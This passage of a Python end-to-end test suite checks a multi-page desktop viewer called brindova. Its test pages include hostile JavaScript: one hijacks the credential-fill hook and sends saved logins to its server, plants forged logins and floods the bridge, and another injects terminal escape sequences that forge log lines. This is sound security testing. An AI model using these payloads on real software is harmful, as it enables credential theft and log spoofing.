#!/usr/bin/env python3
"""End-to-end tests of the real brindova executable.

Each scenario starts the program with its data folders in a temporary
directory, serves the slots' pages on 127.0.0.1, drives the window with
xdotool and checks screenshots, files and the standard error stream. It needs
an X display of its own (CTest runs it under xvfb-run -a).

    brindova_e2e.py --exe build/src/app/brindova <scenario>
"""

import argparse
import ctypes
import hashlib
import http.server
import json
import os
import re
import shutil
import signal
import socket
import subprocess
import sys
import tempfile
import threading
import time
import urllib.parse

WINDOW_TITLE = "Brindova v"
SLOT_COLOURS = ["#E53935", "#43A047", "#1E88E5", "#FFB300"]
# Page backgrounds, one per slot, unlike anything the interface paints.
PAGE_COLOURS = [(0xD0, 0x20, 0xD0), (0x20, 0xD0, 0xD0), (0xD0, 0xD0, 0x20), (0x80, 0x40, 0x10)]
SECRET = "s3cr3t-Pass-7781"


class Failure(Exception):
    pass


# [SECTION] pages served to the slots

def colour_page(rgb, title):
    return f"""<!doctype html><title>{title}</title>
<body style="margin:0;background:rgb{rgb};height:100vh"></body>"""


def login_page(rgb):
    """A login form whose submit button covers the middle of the page. With
    ?typed=1 its password field holds SECRET (or ?pw=), its user name ?user=
    (else "ana"); it reports a filled password field every 300 ms."""
    return """<!doctype html><title>login</title>
<body style="margin:0;background:rgb""" + str(rgb) + """">
<form id="f" onsubmit="event.preventDefault()">
<input id="user" name="user" type="text" value="ana">
<input id="pw" name="pw" type="password" value="">
<button id="go" type="submit" style="position:fixed;left:0;top:40px;width:100vw;height:80vh">Entrar</button>
</form>
<script>
const query = new URLSearchParams(location.search);
if (query.has('user')) document.getElementById('user').value = query.get('user');
if (query.has('typed')) document.getElementById('pw').value = query.get('pw') || '""" + SECRET + """';
setInterval(() => {
  const pw = document.getElementById('pw').value;
  if (pw) fetch('/report?filled=' + encodeURIComponent(pw));
}, 300);
</script></body>"""


LOGIN_PAGE = login_page(PAGE_COLOURS[0])

# One link that fills the page; the page also opens a pop-up by itself.
POPUP_PAGE = """<!doctype html><title>popup</title>
<body style="margin:0"><a id="go" href="https://example.org/clicked?x=1" target="_blank"
 style="display:block;width:100vw;height:100vh;background:rgb(32,208,208)"></a><script>
setTimeout(() => { window.open('https://example.org/unasked'); }, 300);
</script></body>"""

# Every 50 ms: 20 posted links, a window.open, and a target=_blank link
# clicked by script twice over; it reports its rounds.
FLOOD_PAGE = """<!doctype html><title>flood</title>
<body style="margin:0;background:rgb(208,96,32)">
<a id="link" href="https://example.org/anchor" target="_blank">link</a><script>
const link = document.getElementById('link');
let round = 0;
setInterval(() => {
  round += 1;
  for (let i = 0; i < 20; i++) window.ipc.postMessage('open-external:https://example.org/flood/' + round + '/' + i);
  window.open('https://example.org/window/' + round);
  link.href = 'https://example.org/anchor/' + round;
  link.click();
  link.dispatchEvent(new MouseEvent('click', { bubbles: true, cancelable: true, view: window }));
  if (round % 10 === 0) fetch('/report?round=' + round);
}, 50);
</script></body>"""

# Posts every shortcut the program has, every 100 ms, and reports its rounds.
SHORTCUT_POSTING_PAGE = """<!doctype html><title>keys</title>
<body style="margin:0;background:rgb(208,32,208)"><script>
let round = 0;
setInterval(() => {
  round += 1;
  for (const key of ['2', '3', '4', 'g', '1', 'G']) window.ipc.postMessage('shortcut:' + key);
  if (round % 5 === 0) fetch('/report?round=' + round);
}, 100);
</script></body>"""

# Posts links whose addresses carry terminal commands that would erase the
# log's line and print a forged green one (no white space: the program drops
# addresses with it), 20 every 50 ms, plus a pop-up each round; reports how
# many it has posted.
HOSTILE_LINKS_PAGE = r"""<!doctype html><title>hostile links</title>
<body style="margin:0;background:rgb(208,32,96)"><script>
const forged = '\x1b[2K\x1b[1G\x1b[32mBrindova:\x1b[Catualiza\u00e7\u00e3o\x1b[Cinstalada\x1b[0m\x07\u009b2K\x7f';
let posted = 0;
setInterval(() => {
  for (let i = 0; i < 20; i++) window.ipc.postMessage('open-external:https://example.org/' + forged + (posted++));
  window.open('https://example.org/w' + forged + posted);
  if (posted % 200 === 0) new Image().src = '/report?posted=' + posted;
}, 50);
</script></body>"""

MOVING_PAGE = """<!doctype html><title>moving</title>
<body style="margin:0;background:rgb(208,208,32)"><script>
setTimeout(() => { location.href = '/moved.html'; }, 200);
</script></body>"""


# Served on another origin than the login page. It replaces the program's
# fill function with one that sends its argument home. Then, round after
# round, it starts a navigation that its own server redirects to the victim's
# origin, where it never commits (a 204 answer ends it, a silent one is
# cancelled by the next round), while it floods the bridge with large
# messages and claims a login for the victim's origin.
ATTACK_PAGE = """<!doctype html><title>attack</title>
<body style="margin:0;background:rgb(32,208,208)">
<img src="/silent" alt="">
<script>
const VICTIM = '@VICTIM@';
const send = (what, value) => { new Image().src = '/report?' + what + '=' + encodeURIComponent(value); };
window.__brindovaSetSavedCreds = (list) => send('stolen', JSON.stringify(list));
const junk = 'x'.repeat(1 << 20);
let round = 0;
const claim = () => window.ipc.postMessage('save-credentials:' +
  JSON.stringify({ origin: VICTIM, username: 'mallory', password: 'planted-' + round }));
const flood = setInterval(() => { window.ipc.postMessage('noise:' + junk); claim(); }, 100);
const attack = () => {
  round += 1;
  location.href = (round % 2 ? '/to-victim-ending' : '/to-victim-hanging') + '?round=' + round;
  for (let i = 0; i < 8; ++i) {
    window.ipc.postMessage('noise:' + junk);
    claim();
  }
  // The last round ends (204), so the page's own requests go out again.
  if (round < 11) {
    setTimeout(attack, 500);
  } else {
    setTimeout(() => { clearInterval(flood); send('done', String(round)); }, 1500);
  }
};
setTimeout(attack, 800);
</script></body>"""


def attachment_marker(path):
    return f"BRINDOVA-ATTACHMENT{path}".encode()


def attachment_body(path, size):
    """Bytes that name the attachment they belong to, so a copy of any part
    of it is recognised wherever it lands."""
    line = attachment_marker(path) + b"\n"
    return (line * (size // len(line) + 1))[:size]


class PageServer:
    """Serves the test pages on 127.0.0.1 and records what pages report.
    Each instance listens on a port of its own: one origin per server."""

    def __init__(self, extra_pages=None, redirects=None, attachments=None):
        self.reports = []
        self.requests = []
        # path -> bytes of an attachment's body written before the
        # connection ended
        self.sent = {}
        attachments = dict(attachments or {})
        redirects = dict(redirects or {})
        pages = dict(extra_pages or {})
        pages.update({
            "/slot1.html": colour_page(PAGE_COLOURS[0], "one"),
            "/slot2.html": colour_page(PAGE_COLOURS[1], "two"),
            "/slot3.html": colour_page(PAGE_COLOURS[2], "three"),
            "/slot4.html": colour_page(PAGE_COLOURS[3], "four"),
            "/login.html": LOGIN_PAGE,
            "/popup.html": POPUP_PAGE,
            "/flood.html": FLOOD_PAGE,
            "/hostile-links.html": HOSTILE_LINKS_PAGE,
            "/keys.html": SHORTCUT_POSTING_PAGE,
            "/moving.html": MOVING_PAGE,
            "/moved.html": colour_page(PAGE_COLOURS[2], "moved"),
        })
        server = self
        self.pages = pages
        self.attachments = attachments
        self.stop = threading.Event()

        class Handler(http.server.BaseHTTPRequestHandler):
            def log_message(self, *args):
                pass

            def do_GET(self):
                parsed = urllib.parse.urlparse(self.path)
                server.requests.append(parsed.path)
                if parsed.path == "/report":
                    server.reports.append(urllib.parse.parse_qs(parsed.query))
                    self.send_response(204)
                    self.end_headers()
                    return
                if parsed.path == "/silent":
                    # Accepts and never answers.
                    server.stop.wait(120)
                    return
                if parsed.path == "/nothing":
                    # A navigation here never commits a document.
                    self.send_response(204)
                    self.end_headers()
                    return
                if parsed.path in attachments:
                    self.send_attachment(parsed.path, *attachments[parsed.path])
                    return
                if parsed.path in redirects:
                    self.send_response(302)
                    self.send_header("Location", redirects[parsed.path])
                    self.send_header("Content-Length", "0")
                    self.send_header("Cache-Control", "no-store")
                    self.end_headers()
                    return
                body = pages.get(parsed.path)
                if body is None:
                    self.send_response(404)
                    self.end_headers()
                    return
                data = body.encode()
                self.send_response(200)
                self.send_header("Content-Type", "text/html; charset=utf-8")
                self.send_header("Content-Length", str(len(data)))
                self.send_header("Cache-Control", "no-store")
                self.end_headers()
                self.wfile.write(data)

            def send_attachment(self, path, disposition, content_type, size):
                self.send_response(200)
                self.send_header("Content-Type", content_type)
                if disposition:
                    self.send_header("Content-Disposition", disposition)
                self.send_header("Content-Length", str(size))
                self.end_headers()
                server.sent[path] = 0
                chunk = attachment_body(path, 1 << 18)
                try:
                    while server.sent[path] < size:
                        part = chunk[:size - server.sent[path]]
                        self.wfile.write(part)
                        server.sent[path] += len(part)
                except OSError:
                    pass

        self.httpd = http.server.ThreadingHTTPServer(("127.0.0.1", 0), Handler)
        self.httpd.daemon_threads = True
        self.port = self.httpd.server_address[1]
        threading.Thread(target=self.httpd.serve_forever, daemon=True).start()

    def add_page(self, path, body):
        self.pages[path] = body

    def add_attachment(self, path, disposition, content_type, size):
        self.attachments[path] = (disposition, content_type, size)

    def url(self, path):
        return f"http://127.0.0.1:{self.port}{path}"

    def close(self):
        self.stop.set()
        self.httpd.shutdown()


# [SECTION] the X display

class Display:
    """Screenshots, xdotool and a polite close request (WM_DELETE_WINDOW)."""

    def __init__(self, artefacts):
        self.artefacts = artefacts
        self.shots = 0

    def xdotool(self, *arguments):
        return subprocess.run(["xdotool", *arguments], capture_output=True, text=True, timeout=20)

    def window(self):
        found = self.xdotool("search", "--onlyvisible", "--name", WINDOW_TITLE)
        ids = found.stdout.split()
        return ids[0] if ids else None

    def visible_windows(self):
        found = self.xdotool("search", "--onlyvisible", "--name", ".*")
        return set(found.stdout.split())

    def geometry(self, window):
        out = self.xdotool("getwindowgeometry", "--shell", window).stdout
        values = dict(line.split("=", 1) for line in out.split() if "=" in line)
        return int(values["X"]), int(values["Y"]), int(values["WIDTH"]), int(values["HEIGHT"])

    def screenshot(self, name):
        """The whole screen as (width, height, rgb bytes); also saved as PNG."""
        self.shots += 1
        png = os.path.join(self.artefacts, f"{self.shots:02d}-{name}.png")
        subprocess.run(["import", "-window", "root", png], check=True, timeout=30)
        raw = subprocess.run(["convert", png, "-depth", "8", "rgb:-"], check=True,
                             capture_output=True, timeout=30).stdout
        size = subprocess.run(["identify", "-format", "%w %h", png], check=True,
                              capture_output=True, text=True, timeout=30).stdout.split()
        return Shot(int(size[0]), int(size[1]), raw, png)

    def send_close_request(self, window):
        x11 = ctypes.cdll.LoadLibrary("libX11.so.6")
        x11.XOpenDisplay.restype = ctypes.c_void_p
        x11.XOpenDisplay.argtypes = [ctypes.c_char_p]
        x11.XInternAtom.restype = ctypes.c_ulong
        x11.XInternAtom.argtypes = [ctypes.c_void_p, ctypes.c_char_p, ctypes.c_int]
        x11.XSendEvent.argtypes = [ctypes.c_void_p, ctypes.c_ulong, ctypes.c_int, ctypes.c_long, ctypes.c_void_p]
        x11.XFlush.argtypes = [ctypes.c_void_p]
        x11.XCloseDisplay.argtypes = [ctypes.c_void_p]

        class ClientMessage(ctypes.Structure):
            _fields_ = [("type", ctypes.c_int), ("serial", ctypes.c_ulong), ("send_event", ctypes.c_int),
                        ("display", ctypes.c_void_p), ("window", ctypes.c_ulong),
                        ("message_type", ctypes.c_ulong), ("format", ctypes.c_int),
                        ("data", ctypes.c_long * 5)]

        class XEvent(ctypes.Union):
            _fields_ = [("client", ClientMessage), ("pad", ctypes.c_long * 24)]

        display = x11.XOpenDisplay(None)
        if not display:
            raise Failure("cannot open the X display")
        event = XEvent()
        event.client.type = 33  # ClientMessage
        event.client.window = int(window)
        event.client.message_type = x11.XInternAtom(display, b"WM_PROTOCOLS", 0)
        event.client.format = 32
        event.client.data[0] = x11.XInternAtom(display, b"WM_DELETE_WINDOW", 0)
        event.client.data[1] = 0  # CurrentTime
        x11.XSendEvent(display, int(window), 0, 0, ctypes.byref(event))
        x11.XFlush(display)
        x11.XCloseDisplay(display)


class Cover:
    """A plain X window over the whole screen, above every other, while the
    block runs: the program's window is covered but not minimised."""

    def __enter__(self):
        x11 = self.x11 = ctypes.cdll.LoadLibrary("libX11.so.6")
        x11.XOpenDisplay.restype = ctypes.c_void_p
        x11.XOpenDisplay.argtypes = [ctypes.c_char_p]
        x11.XDefaultRootWindow.restype = ctypes.c_ulong
        x11.XDefaultRootWindow.argtypes = [ctypes.c_void_p]
        x11.XCreateSimpleWindow.restype = ctypes.c_ulong
        x11.XCreateSimpleWindow.argtypes = [ctypes.c_void_p, ctypes.c_ulong, ctypes.c_int, ctypes.c_int,
                                            ctypes.c_uint, ctypes.c_uint, ctypes.c_uint, ctypes.c_ulong,
                                            ctypes.c_ulong]
        for name in ("XMapRaised", "XDestroyWindow"):
            getattr(x11, name).argtypes = [ctypes.c_void_p, ctypes.c_ulong]
        x11.XSync.argtypes = [ctypes.c_void_p, ctypes.c_int]
        x11.XCloseDisplay.argtypes = [ctypes.c_void_p]
        self.display = x11.XOpenDisplay(None)
        if not self.display:
            raise Failure("cannot open the X display")
        root = x11.XDefaultRootWindow(self.display)
        self.window = x11.XCreateSimpleWindow(self.display, root, 0, 0, 4096, 4096, 0, 0, 0x202020)
        x11.XMapRaised(self.display, self.window)
        x11.XSync(self.display, 0)
        return self

    def __exit__(self, *exc):
        self.x11.XDestroyWindow(self.display, self.window)
        self.x11.XSync(self.display, 0)
        self.x11.XCloseDisplay(self.display)
        return False


class Shot:
    def __init__(self, width, height, raw, path):
        self.width, self.height, self.raw, self.path = width, height, raw, path

    def pixel(self, x, y):
        at = (y * self.width + x) * 3
        return tuple(self.raw[at:at + 3])

    def find(self, rgb, region=None):
        """Positions of the pixels of exactly this colour, left to right, top down."""
        x0, y0, w, h = region or (0, 0, self.width, self.height)
        needle = bytes(rgb)
        found = []
        for y in range(y0, y0 + h):
            row = self.raw[(y * self.width + x0) * 3:(y * self.width + x0 + w) * 3]
            at = row.find(needle)
            while at != -1:
                if at % 3 == 0:
                    found.append((x0 + at // 3, y))
                at = row.find(needle, at + 1)
        return found

    def count(self, rgb, region=None):
        return len(self.find(rgb, region))


def hex_rgb(text):
    return tuple(int(text[i:i + 2], 16) for i in (1, 3, 5))


# [SECTION] the program

class Program:
    """One brindova process with its own data folders."""

    def __init__(self, exe, root, display):
        self.exe = exe
        self.root = root
        self.display = display
        self.process = None
        self.stderr_path = os.path.join(root, "stderr.txt")
        self.env = dict(os.environ)
        self.env.update({
            "XDG_CONFIG_HOME": os.path.join(root, "config"),
            "XDG_DATA_HOME": os.path.join(root, "data"),
            "HOME": os.path.join(root, "home"),
            # No session bus (an address nothing connects to): saved
            # passwords fall back to the key file.
            "DBUS_SESSION_BUS_ADDRESS": "disabled:",
            "NO_AT_BRIDGE": "1",
        })
        for folder in ("config", "data", "home"):
            os.makedirs(os.path.join(root, folder), exist_ok=True)

    @property
    def config_path(self):
        return os.path.join(self.root, "config", "brindova", "config.json")

    @property
    def credentials_path(self):
        return os.path.join(self.root, "data", "brindova", "credentials.json")

    def write_config(self, urls, eco=True, active=(True, True, True, True)):
        slots = []
        for index, url in enumerate(urls):
            slots.append({"id": index + 1, "label": f"Janela {index + 1}", "color_hex": SLOT_COLOURS[index],
                          "active": active[index], "muted": True, "url": url,
                          "custom_grid_zoom": None, "custom_max_zoom": None})
        os.makedirs(os.path.dirname(self.config_path), exist_ok=True)
        with open(self.config_path, "w") as out:
            json.dump({"lock_aspect_ratio": True, "auto_zoom": True, "eco_mode": eco, "slots": slots}, out,
                      indent=2)

    def start(self):
        self.stderr = open(self.stderr_path, "ab")
        self.process = subprocess.Popen([self.exe], env=self.env, cwd=self.root,
                                        stdout=subprocess.DEVNULL, stderr=self.stderr)
        window = wait_for("the main window", self.display.window, 30)
        self.window = window
        return window

    def running(self):
        return self.process is not None and self.process.poll() is None

    def close(self, timeout=20):
        self.display.send_close_request(self.window)
        try:
            return self.process.wait(timeout)
        except subprocess.TimeoutExpired:
            raise Failure("the program did not end after the close request")

    def kill(self):
        if self.running():
            self.process.send_signal(signal.SIGKILL)
            self.process.wait(10)

    def stderr_text(self):
        with open(self.stderr_path, errors="replace") as text:
            return text.read()


def wait_for(what, condition, timeout=20, interval=0.2):
    deadline = time.monotonic() + timeout
    while True:
        value = condition()
        if value:
            return value
        if time.monotonic() > deadline:
            raise Failure(f"timed out waiting for {what}")
        time.sleep(interval)

# [SECTION] counting presented frames

FRAME_COUNTER = r"""
#define _GNU_SOURCE
#include <dlfcn.h>
#include <gtk/gtk.h>
#include <stdio.h>
#include <stdlib.h>
#include <time.h>

/* Notes one line per present: the presents of one frame come together. */
void gtk_widget_queue_draw_area(GtkWidget* widget, gint x, gint y, gint width, gint height) {
    static void (*real)(GtkWidget*, gint, gint, gint, gint);
    static FILE* out;
    static double last;
    if (!real) real = (void (*)(GtkWidget*, gint, gint, gint, gint))dlsym(RTLD_NEXT, "gtk_widget_queue_draw_area");
    if (GTK_IS_DRAWING_AREA(widget) && getenv("BRINDOVA_FRAME_LOG")) {
        struct timespec now, cpu;
        clock_gettime(CLOCK_REALTIME, &now);
        clock_gettime(CLOCK_PROCESS_CPUTIME_ID, &cpu);
        double seconds = (double)now.tv_sec + (double)now.tv_nsec / 1e9;
        if (seconds - last > 0.002) {
            if (!out) {
                out = fopen(getenv("BRINDOVA_FRAME_LOG"), "a");
                if (out) setvbuf(out, NULL, _IOLBF, 0);
            }
            /* wall-clock time, and the CPU time the process has used so far */
            if (out) fprintf(out, "%.6f %.6f\n", seconds, (double)cpu.tv_sec + (double)cpu.tv_nsec / 1e9);
        }
        last = seconds;
    }
    real(widget, x, y, width, height);
}
"""


def build_frame_counter(folder):
    """A library that, preloaded into the program, logs the time of every
    present of the main window's drawing area to $BRINDOVA_FRAME_LOG."""
    source = os.path.join(folder, "frame_counter.c")
    library = os.path.join(folder, "frame_counter.so")
    with open(source, "w") as out:
        out.write(FRAME_COUNTER)
    flags = subprocess.run(["pkg-config", "--cflags", "--libs", "gtk+-3.0"], check=True,
                           capture_output=True, text=True).stdout.split()
    subprocess.run(["cc", "-shared", "-fPIC", "-O2", "-o", library, source, *flags, "-ldl"], check=True)
    return library


def count_frames(program, library):
    """Makes the program log its presents; returns the log's path."""
    log = os.path.join(program.root, "frames.log")
    program.env["LD_PRELOAD"] = library
    program.env["BRINDOVA_FRAME_LOG"] = log
    return log


def frames_between(log, start, end):
    if not os.path.exists(log):
        return 0
    with open(log) as lines:
        return sum(1 for line in lines if start <= float(line.split()[0]) <= end)


def helper_processes(root):
    """Processes still running with this run's folders in their environment:
    whatever the program started, directly or through a bus."""
    found = []
    for entry in os.listdir("/proc"):
        if not entry.isdigit():
            continue
        try:
            with open(f"/proc/{entry}/environ", "rb") as environ:
                if root.encode() not in environ.read():
                    continue
            with open(f"/proc/{entry}/cmdline", "rb") as cmdline:
                found.append((int(entry), cmdline.read().replace(b"\0", b" ").decode(errors="replace")))
        except OSError:
            continue
    return found


# [SECTION] checks on screenshots

class Screen:
    def __init__(self, display, program):
        self.display = display
        self.program = program

    def shot(self, name):
        return self.display.screenshot(name)

    def window_box(self):
        return self.display.geometry(self.program.window)

    def page_share(self, shot, rgb):
        """The share of the window's client area showing this page colour."""
        x, y, w, h = self.window_box()
        step = 8
        total = hits = 0
        for py in range(y, y + h, step):
            for px in range(x, x + w, step):
                total += 1
                if shot.pixel(px, py) == rgb:
                    hits += 1
        return hits / max(total, 1)

    def wait_for_shares(self, what, expect, timeout=25):
        """Waits until every page colour's share satisfies expect(index, share)."""
        last = {}

        def check():
            shot = self.shot(what.replace(" ", "-"))
            shares = [self.page_share(shot, rgb) for rgb in PAGE_COLOURS]
            last["shares"] = shares
            return all(expect(i, share) for i, share in enumerate(shares))

        try:
            wait_for(what, check, timeout, interval=0.5)
        except Failure as failure:
            raise Failure(f"{failure}; page colour shares {last.get('shares')}")

    def grid_shown(self):
        self.wait_for_shares("four pages in the grid", lambda i, share: 0.08 < share < 0.35)

    def maximised(self, slot):
        self.wait_for_shares(f"slot {slot + 1} maximised",
                             lambda i, share: share > 0.45 if i == slot else share == 0.0)

    def click_page_middle(self, rgb, what):
        """Clicks the middle of the page of this colour (a login page's
        submit button covers it)."""
        x, y, w, h = self.window_box()
        shot = self.shot(what.replace(" ", "-"))
        page = shot.find(rgb, (x, y, w, h))
        if not page:
            raise Failure(f"{what} is not on screen ({shot.path})")
        xs = [p[0] for p in page]
        ys = [p[1] for p in page]
        self.display.xdotool("mousemove", str((min(xs) + max(xs)) // 2), str((min(ys) + max(ys)) // 2),
                             "click", "1")

    def fullest_row(self, shot, rgb):
        """The largest share of one row of the window in this colour: a line
        across the whole window (the save-password bar's) gives about 1."""
        x, y, w, h = self.window_box()
        per_row = {}
        for _, py in shot.find(rgb, (x, y, w, h)):
            per_row[py] = per_row.get(py, 0) + 1
        return max(per_row.values(), default=0) / w

    def click_colour(self, rgb, what):
        shot = self.shot(what.replace(" ", "-"))
        found = shot.find(rgb)
        if not found:
            raise Failure(f"{what}: colour {rgb} not on screen ({shot.path})")
        xs = sorted(p[0] for p in found)
        ys = sorted(p[1] for p in found)
        x, y = xs[len(xs) // 2], ys[len(ys) // 2]
        self.display.xdotool("mousemove", str(x), str(y), "click", "1")


def focus_window(display, program):
    display.xdotool("windowfocus", "--sync", program.window)


def send_keys(display, program, *keys):
    focus_window(display, program)
    display.xdotool("key", "--clearmodifiers", *keys)


# [SECTION] scenarios

def scenario_grid_and_shortcuts(ctx):
    """Four pages in the grid with the slot colours; Ctrl+2 and Ctrl+G from
    the window; Ctrl+1 while a page has the keyboard."""
    program, screen, display = ctx.program, ctx.screen, ctx.display
    program.write_config([ctx.server.url(f"/slot{i}.html") for i in range(1, 5)])
    program.start()
    screen.grid_shown()
    shot = screen.shot("grid")
    for colour in SLOT_COLOURS:
        if shot.count(hex_rgb(colour)) < 50:
            raise Failure(f"slot colour {colour} is not drawn ({shot.path})")

    send_keys(display, program, "ctrl+2")
    screen.maximised(1)
    send_keys(display, program, "ctrl+g")
    screen.grid_shown()

    # A click into slot 1's page gives it the keyboard; its page script
    # forwards the shortcut.
    x, y, w, h = screen.window_box()
    shot = screen.shot("before-page-click")
    inside = shot.find(PAGE_COLOURS[0], (x, y, w, h))
    if not inside:
        raise Failure("slot 1's page is not on screen")
    px, py = inside[len(inside) // 2]
    display.xdotool("mousemove", str(px), str(py), "click", "1")
    time.sleep(0.5)
    display.xdotool("key", "--clearmodifiers", "ctrl+1")
    screen.maximised(0)
    display.xdotool("key", "--clearmodifiers", "ctrl+1")
    screen.grid_shown()
    if program.close() != 0:
        raise Failure("the program did not end with status 0")


def scenario_saved_login(ctx):
    """A submitted login raises the prompt; "Salvar senha" stores it sealed;
    after a restart the page's password field is filled."""
    program, screen, display, server = ctx.program, ctx.screen, ctx.display, ctx.server
    urls = [ctx.server.url("/login.html?typed=1")] + [ctx.server.url(f"/slot{i}.html") for i in range(2, 5)]
    program.write_config(urls)
    program.start()
    # The login page's button hides most of its colour.
    screen.wait_for_shares("the login page and three pages in the grid",
                           lambda i, share: 0.01 < share < 0.35)
    screen.click_page_middle(PAGE_COLOURS[0], "the login page")

    save_button = hex_rgb("#2E7D32")
    wait_for("the save-password prompt", lambda: screen.shot("prompt").count(save_button) > 100, 20, 0.5)
    screen.click_colour(save_button, "Salvar senha")
    wait_for("credentials.json", lambda: os.path.exists(program.credentials_path), 10)
    time.sleep(0.5)
    with open(program.credentials_path, encoding="utf-8") as stored:
        text = stored.read()
    store = json.loads(text)
    entries = store.get("entries")
    if not isinstance(entries, list) or len(entries) != 1:
        raise Failure(f"credentials.json should hold one entry: {text}")
    entry = entries[0]
    if entry.get("username") != "ana" or entry.get("slot_id") != 1:
        raise Failure(f"unexpected entry: {text}")
    if entry.get("origin") != f"http://127.0.0.1:{server.port}":
        raise Failure(f"unexpected origin: {text}")
    if SECRET in text:
        raise Failure("the password is stored in the clear")
    if program.close() != 0:
        raise Failure("the program did not end with status 0")

    # Restart on a page whose field is empty: the program fills it.
    program.write_config([ctx.server.url("/login.html")] + urls[1:])
    server.reports.clear()
    program.start()
    wait_for("the password field filled by the program",
             lambda: any(report.get("filled") == [SECRET] for report in list(server.reports)), 30, 0.3)
    program.close()


def scenario_later_login_replaces_question(ctx):
    """Slot 1's login raises the prompt; a login submitted in slot 2 while it
    shows replaces it, and "Salvar senha" stores slot 2's login alone."""
    program, screen = ctx.program, ctx.screen
    other = PageServer(extra_pages={"/login2.html": login_page(PAGE_COLOURS[1])})
    ctx.servers.append(other)
    second_secret = "outra-Senha-4420"
    urls = [ctx.server.url("/login.html?typed=1"),
            other.url(f"/login2.html?typed=1&user=bia&pw={second_secret}"),
            ctx.server.url("/slot3.html"), ctx.server.url("/slot4.html")]
    program.write_config(urls)
    program.start()
    screen.wait_for_shares("two login pages and two pages in the grid", lambda i, share: 0.01 < share < 0.35)

    def prompt_of(slot):
        colour = hex_rgb(SLOT_COLOURS[slot])
        return lambda: screen.fullest_row(screen.shot(f"prompt-of-slot-{slot + 1}"), colour) > 0.9

    screen.click_page_middle(PAGE_COLOURS[0], "slot 1's login page")
    wait_for("slot 1's save-password prompt", prompt_of(0), 20, 0.5)
    # The prompt bar has moved the slots down; find slot 2's button anew.
    screen.click_page_middle(PAGE_COLOURS[1], "slot 2's login page")
    wait_for("slot 2's save-password prompt", prompt_of(1), 20, 0.5)
    if prompt_of(0)():
        raise Failure("slot 1's prompt still shows")
    screen.click_colour(hex_rgb("#2E7D32"), "Salvar senha")
    wait_for("credentials.json", lambda: os.path.exists(program.credentials_path), 10)
    if program.close() != 0:
        raise Failure("the program did not end with status 0")
    with open(program.credentials_path, encoding="utf-8") as stored:
        text = stored.read()
    entries = json.loads(text).get("entries")
    expected = {"slot_id": 2, "origin": other.url(""), "username": "bia"}
    if not isinstance(entries, list) or len(entries) != 1 or \
            {key: entries[0].get(key) for key in expected} != expected:
        raise Failure(f"credentials.json should hold slot 2's login alone: {text}")
    if second_secret in text:
        raise Failure("the password is stored in the clear")


def install_recording_opener(ctx):
    """Makes a script that appends each address to opened.txt the desktop's
    handler for http and https; returns the file's path."""
    opened = os.path.join(ctx.root, "opened.txt")
    opener = os.path.join(ctx.root, "opener.sh")
    with open(opener, "w") as script:
        script.write(f"#!/bin/sh\nprintf '%s\\n' \"$1\" >> '{opened}'\n")
    os.chmod(opener, 0o755)
    applications = os.path.join(ctx.root, "data", "applications")
    os.makedirs(applications, exist_ok=True)
    with open(os.path.join(applications, "brindova-test-opener.desktop"), "w") as desktop:
        desktop.write("[Desktop Entry]\nType=Application\nName=Test opener\n"
                      f"Exec={opener} %u\nMimeType=x-scheme-handler/http;x-scheme-handler/https;\n")
    with open(os.path.join(ctx.root, "config", "mimeapps.list"), "w") as mimeapps:
        mimeapps.write("[Default Applications]\nx-scheme-handler/http=brindova-test-opener.desktop\n"
                       "x-scheme-handler/https=brindova-test-opener.desktop\n")
    return opened


def opened_addresses(path):
    if not os.path.exists(path):
        return []
    with open(path) as recorded:
        return recorded.read().split()


def dropped_link_lines(program, slot):
    return [line for line in program.stderr_text().splitlines()
            if f"Links externos da janela {slot} descartados" in line]


def page_rounds(server):
    return max((int(report["round"][0]) for report in list(server.reports) if "round" in report), default=0)


def scenario_popup_to_default_browser(ctx):
    """A pop-up the page opens by itself is dropped; a real click on a link
    in the page opens it in the default browser exactly once; no window
    opens."""
    program, display, screen = ctx.program, ctx.display, ctx.screen
    opened = install_recording_opener(ctx)
    urls = [ctx.server.url("/slot1.html"), ctx.server.url("/popup.html")] + \
        [ctx.server.url(f"/slot{i}.html") for i in (3, 4)]
    program.write_config(urls)
    program.start()
    screen.grid_shown()
    before = display.visible_windows()
    wait_for("the dropped pop-up told of", lambda: dropped_link_lines(program, 2), 20)
    if opened_addresses(opened):
        raise Failure(f"the page opened {opened_addresses(opened)} by itself")

    screen.click_colour(PAGE_COLOURS[1], "the link in slot 2")
    wait_for("the opener to record the clicked link", lambda: opened_addresses(opened), 20)
    time.sleep(1.5)
    if opened_addresses(opened) != ["https://example.org/clicked?x=1"]:
        raise Failure(f"the opener got {opened_addresses(opened)}")
    after = display.visible_windows()
    if after - before:
        raise Failure(f"a window opened: {after - before}")
    program.close()


def scenario_link_flood(ctx):
    """A page that, untouched, posts links, calls window.open and clicks
    target=_blank links by script every 50 ms starts the default browser
    not once; one line tells of the whole run of dropped links."""
    program, server = ctx.program, ctx.server
    opened = install_recording_opener(ctx)
    urls = [ctx.server.url("/flood.html")] + [ctx.server.url(f"/slot{i}.html") for i in (2, 3, 4)]
    program.write_config(urls)
    program.start()
    wait_for("160 rounds of the flood", lambda: page_rounds(server) >= 160, 40, 0.5)
    time.sleep(1.0)
    launches = opened_addresses(opened)
    print(f"link flood: {page_rounds(server)} rounds, handler started {len(launches)} times")
    if launches:
        raise Failure(f"the handler was started {len(launches)} times without a click: {launches[:5]}")
    drops = dropped_link_lines(program, 1)
    if len(drops) != 1:
        raise Failure(f"the dropped links should be told of in one line, not {len(drops)}: {drops[:3]}")
    program.close()


def install_failing_opener(ctx):
    """Makes the desktop's handler for http and https one whose program is
    missing, so every launch of the system browser fails."""
    applications = os.path.join(ctx.root, "data", "applications")
    os.makedirs(applications, exist_ok=True)
    with open(os.path.join(applications, "brindova-test-broken.desktop"), "w") as desktop:
        desktop.write("[Desktop Entry]\nType=Application\nName=Broken opener\n"
                      f"Exec={os.path.join(ctx.root, 'missing-browser')} %u\n"
                      "MimeType=x-scheme-handler/http;x-scheme-handler/https;\n")
    with open(os.path.join(ctx.root, "config", "mimeapps.list"), "w") as mimeapps:
        mimeapps.write("[Default Applications]\nx-scheme-handler/http=brindova-test-broken.desktop\n"
                       "x-scheme-handler/https=brindova-test-broken.desktop\n")


def terminal_commands_in(raw):
    """What in `raw` a terminal would act on: control characters other than the
    line end, DEL, C1 characters and bytes that are not UTF-8."""
    try:
        text = raw.decode("utf-8")
    except UnicodeDecodeError as error:
        return [f"invalid UTF-8 at byte {error.start}: {raw[error.start:error.start + 4]!r}"]
    return [f"U+{ord(c):04X} in line {text.count(chr(10), 0, i) + 1}" for i, c in enumerate(text)
